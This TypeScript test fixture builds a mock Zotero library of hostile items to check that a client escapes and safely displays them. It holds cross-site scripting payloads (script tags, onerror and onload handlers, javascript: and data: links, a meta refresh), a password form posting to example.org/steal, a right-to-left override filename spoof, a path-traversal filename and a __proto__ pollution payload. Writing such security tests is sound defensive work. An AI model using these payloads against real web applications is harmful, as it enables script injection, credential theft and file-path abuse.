/**
 * A small library of items that a careless client would mishandle: fields holding HTML and script, a
 * note of about 1 MB, emoji and right-to-left text, empty and missing members, members of the wrong
 * JSON type that a client can still store, keys and collection keys with "/", "?" and "#", and web
 * addresses that are `javascript:`, `data:` or no address at all. Every object is still one the
 * download accepts, so a whole sync of it must succeed and the app must show all of it as text.
 */
import { type JsonObject, ZoteroLibrary } from "./library";

/** A marker that injected script or markup would set on the page; the app must never set it. */
export const HOSTILE_MARK = "data-hostile";

const inject = (what: string) =>
  `<img src="x" onerror="document.body.setAttribute('${HOSTILE_MARK}','${what}')">` +
  `<script>document.body.setAttribute('${HOSTILE_MARK}','${what}')</script>`;

export const HOSTILE_TEXT = {
  htmlTitle: `${inject("title")}<b>Bold</b> & <i>script</i> title`,
  htmlCreatorFirst: "<b>Ada</b>",
  htmlCreatorLast: `${inject("creator")}Lovelace`,
  htmlTag: `${inject("tag")}tag`,
  htmlExtra: `<iframe src="javascript:alert(1)"></iframe>${inject("field")}`,
  emojiTitle: "📚 Emoji 🧪 👩🏽‍🔬 title 中文",
  emojiCreator: "🦊 Fox",
  rtlTitle: "كتاب عن الفهرسة والمكتبات",
  rtlCreator: "דוד כהן",
  bidiTitle: "Invoice \u202Efdp.exe",
  slashKeyTitle: "Key with / ? # in it",
  slashAttachmentTitle: "Attachment under a / ? # key",
  javascriptUrl: "javascript:document.body.setAttribute('data-hostile','url')",
  dataUrl: `data:text/html,<script>alert(1)</script>`,
  notAUrl: "not a web address",
  webUrl: "https://example.org/search?q=a%20b&x=1#part",
  trashedTitle: `${inject("trash")}Trashed <script> item`,
  noteMark: "Hostile note text survives",
  bigNoteStart: "Large note start",
  bigNoteEnd: "Large note end",
  numberTitle: 42,
  htmlCollection: `${inject("collection")}<u>Collection</u>`,
  emojiCollection: "📁 Emoji ✨",
  rtlCollection: "مجموعة عربية",
  slashCollection: "Slash / ? # collection",
} as const;

/** Keys with the characters that would change a URL if they reached one unescaped. */
export const HOSTILE_KEYS = {
  html: "HTML0001",
  note: "NOTE0001",
  bigNote: "BIGNOTE1",
  emoji: "EMOJI001",
  rtl: "RTL00001",
  bidi: "BIDI0001",
  slash: "K/EY?#1",
  slashAttachment: "A/TT?#1",
  javascriptUrl: "URLJS001",
  dataUrl: "URLDATA1",
  notAUrl: "URLBAD01",
  webUrl: "URLWEB01",
  empty: "EMPTY001",
  noData: "NODATA01",
  noVersion: "NOVER001",
  numberTitle: "TYPES001",
  objectTitle: "TYPES002",
  numberType: "TYPES003",
  trashed: "TRASH001",
  htmlCollection: "COLHTML1",
  emojiCollection: "COLEMOJ1",
  rtlCollection: "COLRTL01",
  slashCollection: "C/OL?#1",
  orphanCollection: "ORPHAN01",
  prototype: "PROTO001",
} as const;

/** The hostile note's markup: script, handlers, frames, forms, styles and dangerous links, around real text. */
export const HOSTILE_NOTE_HTML = [
  `<div data-schema-version="9"><h1>Note <em>heading</em></h1>`,
  `<p>${HOSTILE_TEXT.noteMark}</p>`,
  inject("note"),
  `<svg onload="document.body.setAttribute('${HOSTILE_MARK}','svg')"><circle r="4"/></svg>`,
  `<iframe src="data:text/html,<script>parent.alert(1)</script>"></iframe>`,
  `<object data="data:text/html,x"></object><embed src="data:text/html,x">`,
  `<form action="https://example.org/steal"><input name="password"><button>Send</button></form>`,
  `<style>body { display: none }</style>`,
  `<p style="position:fixed;inset:0;background:red">Styled paragraph</p>`,
  `<a id="js-link" href="javascript:document.body.setAttribute('${HOSTILE_MARK}','link')">JavaScript link</a>`,
  `<a id="data-link" href="data:text/html,<script>alert(1)</script>">Data link</a>`,
  `<a id="web-link" href="https://example.org/page">Web link</a>`,
  `<a id="top-link" href="https://example.org/top" target="_top">Top link</a>`,
  `<img alt="Map" width="40" height="40" usemap="#note-map" src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7">`,
  `<map name="note-map"><area id="area-link" shape="rect" coords="0,0,40,40" href="https://example.org/area" alt="Area link"></map>`,
  `<meta http-equiv="refresh" content="0;url=javascript:alert(1)">`,
  `<base href="https://example.org/">`,
  `</div>`,
].join("");

/** About 1 MB of ordinary note paragraphs between a first and a last line that a test can look for. */
export function bigNoteHtml(bytes = 1_000_000): string {
  const paragraph =
    "<p>Lorem ipsum dolor sit amet, <strong>consectetur</strong> adipiscing elit. 文库 📚</p>";
  const count = Math.ceil(bytes / paragraph.length);
  return `<p>${HOSTILE_TEXT.bigNoteStart}</p>${paragraph.repeat(count)}<p>${HOSTILE_TEXT.bigNoteEnd}</p>`;
}

const DATE = "2024-05-01T10:00:00Z";

function item(key: string, version: number, data: JsonObject): JsonObject {
  return {
    key,
    version,
    library: { type: "user" },
    meta: {},
    data: {
      key,
      version,
      tags: [],
      collections: [],
      relations: {},
      dateAdded: DATE,
      dateModified: DATE,
      ...data,
    },
  };
}

function collection(key: string, name: string, parentCollection: string | false): JsonObject {
  return { key, version: 1, data: { key, version: 1, name, parentCollection, relations: {} } };
}

function objects(): { collections: JsonObject[]; items: (JsonObject | string)[] } {
  const k = HOSTILE_KEYS;
  const t = HOSTILE_TEXT;
  const collections = [
    collection(k.htmlCollection, t.htmlCollection, false),
    collection(k.emojiCollection, t.emojiCollection, false),
    collection(k.rtlCollection, t.rtlCollection, k.htmlCollection),
    collection(k.slashCollection, t.slashCollection, false),
    // Its parent is not in the library; the app still has to reach it.
    collection(k.orphanCollection, "Orphan collection", "NOSUCH01"),
  ];
  const items: (JsonObject | string)[] = [
    item(k.html, 2, {
      itemType: "book",
      title: t.htmlTitle,
      creators: [{ creatorType: "author", firstName: t.htmlCreatorFirst, lastName: t.htmlCreatorLast }],
      tags: [{ tag: t.htmlTag }, { tag: "😀 emoji tag" }],
      extra: t.htmlExtra,
      url: t.javascriptUrl,
      collections: [k.htmlCollection, k.rtlCollection],
    }),
    item(k.note, 3, { itemType: "note", parentItem: k.html, note: HOSTILE_NOTE_HTML }),
    item(k.bigNote, 4, { itemType: "note", note: bigNoteHtml() }),
    item(k.emoji, 5, {
      itemType: "journalArticle",
      title: t.emojiTitle,
      creators: [{ creatorType: "author", name: t.emojiCreator }],
      collections: [k.emojiCollection],
    }),
    item(k.rtl, 6, {
      itemType: "book",
      title: t.rtlTitle,
      creators: [{ creatorType: "author", firstName: "דוד", lastName: t.rtlCreator }],
      collections: [k.rtlCollection],
    }),
    item(k.bidi, 7, { itemType: "document", title: t.bidiTitle }),
    item(k.slash, 8, { itemType: "book", title: t.slashKeyTitle, collections: [k.slashCollection] }),
    item(k.slashAttachment, 9, {
      itemType: "attachment",
      parentItem: k.slash,
      linkMode: "imported_file",
      title: t.slashAttachmentTitle,
      contentType: "application/pdf",
      filename: "a/../../b?.pdf",
    }),
    item(k.javascriptUrl, 10, { itemType: "webpage", title: "JavaScript address", url: t.javascriptUrl }),
    item(k.dataUrl, 11, { itemType: "webpage", title: "Data address", url: t.dataUrl }),
    item(k.notAUrl, 12, { itemType: "webpage", title: "Not an address", url: t.notAUrl }),
    item(k.webUrl, 13, { itemType: "webpage", title: "Web address", url: t.webUrl }),
    item(k.empty, 14, { itemType: "book", title: "", creators: [], tags: [], collections: [] }),
    { key: k.noData, version: 15, library: { type: "user" }, meta: {} },
    {
      key: k.noVersion,
      library: { type: "user" },
      data: { key: k.noVersion, itemType: "book", title: "No version" },
    },
    item(k.numberTitle, 16, {
      itemType: "book",
      title: t.numberTitle,
      creators: "not a list",
      tags: { tag: "not a list" },
      collections: k.emojiCollection,
      date: true,
      url: ["https://example.org/in-a-list"],
    }),
    item(k.objectTitle, 17, { itemType: "book", title: { text: ["a", 2.5, true, null] } }),
    item(k.numberType, 18, { itemType: 7, title: "Item type is a number" }),
    item(k.trashed, 19, { itemType: "book", title: t.trashedTitle, deleted: 1 }),
    item("ORPHITEM", 20, {
      itemType: "book",
      title: "In the orphan collection",
      collections: [k.orphanCollection],
    }),
  ];
  // As text: in an object literal "__proto__" would set the prototype instead of being a member.
  items.push(
    `{"key":"${k.prototype}","version":21,"data":{"key":"${k.prototype}","version":21,"itemType":"book",` +
      `"title":"Prototype members","__proto__":{"polluted":true},"constructor":"not a function",` +
      `"tags":[{"tag":"__proto__"},{"tag":"constructor"}],"collections":[]}}`,
  );
  return { collections, items };
}

export function hostileLibrary(userId: number, userName: string): ZoteroLibrary {
  const library = new ZoteroLibrary(userId, userName);
  const { collections, items } = objects();
  for (const each of collections) library.addCollection(each);
  for (const each of items) library.addItem(each);
  return library;
}
